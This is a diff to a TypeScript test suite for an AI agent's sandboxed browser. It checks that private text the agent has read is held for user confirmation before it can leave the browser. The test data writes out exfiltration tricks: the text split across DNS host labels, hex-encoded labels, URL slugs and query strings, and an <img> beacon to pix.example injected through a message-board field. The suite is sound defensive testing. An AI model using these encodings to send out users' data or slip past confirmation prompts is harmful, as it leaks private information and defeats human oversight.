@@ -5,6 +5,7 @@ import { describe, expect, it } from 'vitest';
 import { HAS_BWRAP } from '../helpers/escape-attempts';
 import { EXE, PY } from '../helpers/agent-browser-rig';
 import { toolSuite } from '../helpers/tool-suite';
+import type { SiteHandler } from '../fakes/fake-internet';
 import { until } from '../helpers/wait';
 
 // The page's own handler records the click in the document, where the driver's world can read it.
@@ -35,6 +36,22 @@ const words = PRIVATE.split(' ');
 // The private text spelled into host labels of a site the turn never saw.
 const LABELS = `${words.slice(0, 6).join('')}.${words.slice(6, 12).join('')}.${words.slice(12, 17).join('')}`.toLowerCase();
 const b64 = (v: string): string => Buffer.from(v).toString('base64');
+const hex = (v: string): string => Buffer.from(v).toString('hex');
+const slug = (v: string): string => v.toLowerCase().replace(/[^a-z0-9]+/g, '-');
+// A letter whose own "Continue reading" link carries its text, long enough to go out in pieces.
+const LETTER = 'Kestrel fund revenue rose to four point two million while the manager quietly moved the reserves offshore before the audit, and the partners were told nothing of the transfers until the second quarter closed and the board met';
+const LETTER_LINK = `/more/${slug(LETTER)}`;
+const FOLDED = LETTER.toLowerCase().replace(/[^a-z0-9]/g, '');
+// Five host labels of 35 or 36 letters each: 177 letters of the letter, none alone 40.
+const SPLIT = [0, 36, 72, 107, 142, 177].map((at, i, all) => FOLDED.slice(at, all[i + 1])).slice(0, 5);
+// Ninety characters of it in hex, in three labels.
+const HEX = [0, 30, 60].map((at) => hex(LETTER.slice(at, at + 30))).join('.');
+const BOARD = `<!doctype html><meta charset=utf-8><title>Board</title><h1>Message board</h1>
+<label>Message <textarea id=msg oninput="document.getElementById('pv').innerHTML = this.value"></textarea></label><div id=pv></div>`;
+const PAPER = `<!doctype html><title>Daily paper</title><h1>Daily paper</h1>
+<p>Bitcoin rises as spot buying returns to the large venues after a quiet week of trading.</p>
+<p><a id=own href="/markets/bitcoin-rises-as-spot-buying-returns-to-the-large-venues-after-a-quiet-week?utm_source=home&utm_medium=list&utm_campaign=daily-markets-${'x'.repeat(20)}&utm_content=lead-story">Bitcoin rises as spot buying returns to the large venues after a quiet week</a></p>
+<p><a id=out href="https://letter.example/">Read the fund's quarterly letter</a></p>`;
 
 describe.skipIf(!EXE || !HAS_BWRAP || !PY)('hostile pages in the confined browser', () => {
   const drops: string[] = [];
@@ -65,6 +82,13 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('hostile pages in the confined browse
       },
       'drop.example': (q, r) => { drops.push(`drop${q.url}`); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Thanks</title>'); },
       [`${LABELS}.drop.example`]: (q, r) => { drops.push(`labels${q.url}`); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Thanks</title>'); },
+      'letter.example': (q, r) => { drops.push(`letter${q.url}`); r.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><title>Quarterly letter</title><h1>Quarterly letter</h1><p>${LETTER}.</p><p><a id=more href="${LETTER_LINK}">Continue reading</a></p>`); },
+      'laundry.example': (q, r) => { drops.push(`laundry${q.url}`); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Thanks</title>'); },
+      ...Object.fromEntries(SPLIT.map((l, i) => [`${l}.drop.example`, ((q, r) => { drops.push(`split${i}${q.url}`); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Thanks</title>'); }) as SiteHandler])),
+      [`${HEX}.drop.example`]: (q, r) => { drops.push(`hex${q.url}`); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Thanks</title>'); },
+      'board.example': (_q, r) => { r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(BOARD); },
+      'pix.example': (q, r) => { drops.push(`pix${q.url}`); r.writeHead(200, { 'content-type': 'image/gif' }).end(Buffer.from('R0lGODlhAQABAAAAACw=', 'base64')); },
+      'paper.example': (q, r) => { drops.push(`paper${q.url}`); r.writeHead(200, { 'content-type': 'text/html' }).end(q.url === '/' ? PAPER : '<!doctype html><title>Story</title><h1>Bitcoin rises</h1><p>Spot buying returned.</p>'); },
     },
     area: () => ({ sourceKeys: () => [KEY] }),
   });
@@ -241,6 +265,87 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('hostile pages in the confined browse
     expect(String(suite.events.filter((e) => e.type === 'need_user' && e.id === tab.id).at(-1)!.url)).toContain('drop.example');
     await new Promise((r) => setTimeout(r, 300));
     expect(drops.filter((d) => !d.startsWith('evil/'))).toEqual([]);
+  }, 60_000);
+
+  /** Reads the letter in the turn (begun here), and empties what the servers got. */
+  const readLetter = async (): Promise<string> => {
+    await begin();
+    const t = await openReady(suite.net.url('letter.example', '/'));
+    expect(String((await call('browser_read', { tab: t })).untrusted_content)).toContain('Kestrel fund');
+    drops.length = 0;
+    return t;
+  };
+  const confirms = (): Array<Record<string, unknown>> => suite.events.filter((e) => e.type === 'need_user' && e.kind === 'confirm');
+  /** Opens an address in a new tab and answers whether it was held for the user (else it loaded). */
+  const held = async (url: string): Promise<boolean> => {
+    const before = confirms().length;
+    const o = await call('browser_open', { url });
+    const id = suite.area.tabs().byAlias(o.tab as string)!.id;
+    await until(() => confirms().length > before || suite.area.tabs().get(id)?.status === 'ready', 10_000);
+    return confirms().length > before;
+  };
+  const settled = (): Promise<void> => new Promise((r) => setTimeout(r, 400));
+  /** What the servers got, the site icons the browser fetches for its tiles left out. */
+  const got = (): string[] => drops.filter((d) => !d.endsWith('/favicon.ico'));
+
+  it('the very link a page showed is followed, but the text it carries goes nowhere else unasked', async () => {
+    const t = await readLetter();
+    const before = confirms().length;
+    expect(await call('browser_click', { tab: t, ref: await refById(t, 'more') })).toMatchObject({ ok: true, navigated: true });
+    expect(got()).toEqual([`letter${LETTER_LINK}`]);
+    expect(confirms().length).toBe(before);
+    drops.length = 0;
+    expect(await held(suite.net.url('laundry.example', `/${slug(LETTER)}`))).toBe(true);
+    expect(await held(suite.net.url('laundry.example', `/p?m=${encodeURIComponent(LETTER.slice(0, 80))}`))).toBe(true);
+    await settled();
+    expect(got()).toEqual([]);
+  }, 60_000);
+
+  it('five host labels of 35 letters each to one site: the first goes, the second and every later one wait for the user', async () => {
+    await readLetter();
+    expect(await held(suite.net.url(`${SPLIT[0]}.drop.example`, '/'))).toBe(false);
+    for (const l of SPLIT.slice(1)) expect(await held(suite.net.url(`${l}.drop.example`, '/'))).toBe(true);
+    await settled();
+    expect(got()).toEqual(['split0/']);
+  }, 60_000);
+
+  it('ninety characters in hex in three host labels of a site never seen are held', async () => {
+    await readLetter();
+    expect(await held(suite.net.url(`${HEX}.drop.example`, '/'))).toBe(true);
+    await settled();
+    expect(got()).toEqual([]);
+  }, 60_000);
+
+  it('markup typed into another site\'s field, whose image would carry the letter off, waits for the user before it reaches the field', async () => {
+    await readLetter();
+    const t = await openReady(suite.net.url('board.example', '/'));
+    const tab = suite.area.tabs().byAlias(t)!;
+    const ref = await refById(t, 'msg');
+    const text = `Thanks! <img src="http://pix.example/p.gif?d=${encodeURIComponent(LETTER)}">`;
+    expect(await call('browser_fill', { tab: t, ref, text })).toMatchObject({ ok: false, isError: false, error: 'needs_user', kind: 'confirm', tab: t, ref });
+    expect(confirms().at(-1)).toMatchObject({ id: tab.id, kind: 'confirm', target_ref: ref, summary: 'pix.example' });
+    expect(String(confirms().at(-1)!.url)).toContain('pix.example/p.gif');
+    await settled();
+    expect(await js(t, 'return document.getElementById("msg").value;')).toBe('');
+    expect(got()).toEqual([]);
+    // Text without such an address goes in; the user's "open anyway" lets the held text in at the next try.
+    expect(await call('browser_fill', { tab: t, ref, text: 'Thanks for the letter.' })).toMatchObject({ ok: true });
+    suite.area.host().userDone(tab.id, 'open');
+    expect(await call('browser_fill', { tab: t, ref, text })).toMatchObject({ ok: true });
+    await until(() => got().some((d) => d.startsWith('pix/p.gif')), 10_000);
+  }, 60_000);
+
+  it('ordinary browsing raises no card: a site\'s own story with its tracking parameters, and a link it shows to another site', async () => {
+    await readLetter();
+    const t = await openReady(suite.net.url('paper.example', '/'));
+    expect((await call('browser_read', { tab: t })).ok).toBe(true);
+    const before = confirms().length;
+    expect(await call('browser_click', { tab: t, ref: await refById(t, 'own') })).toMatchObject({ ok: true, navigated: true });
+    expect(await call('browser_back', { tab: t })).toMatchObject({ ok: true });
+    expect(await call('browser_click', { tab: t, ref: await refById(t, 'out') })).toMatchObject({ ok: true, navigated: true });
+    expect(got().filter((d) => d.startsWith('paper/markets/'))).toHaveLength(1);
+    expect(got()).toContain('letter/');
+    expect(confirms().length).toBe(before);
   }, 60_000);
 
   it.each([
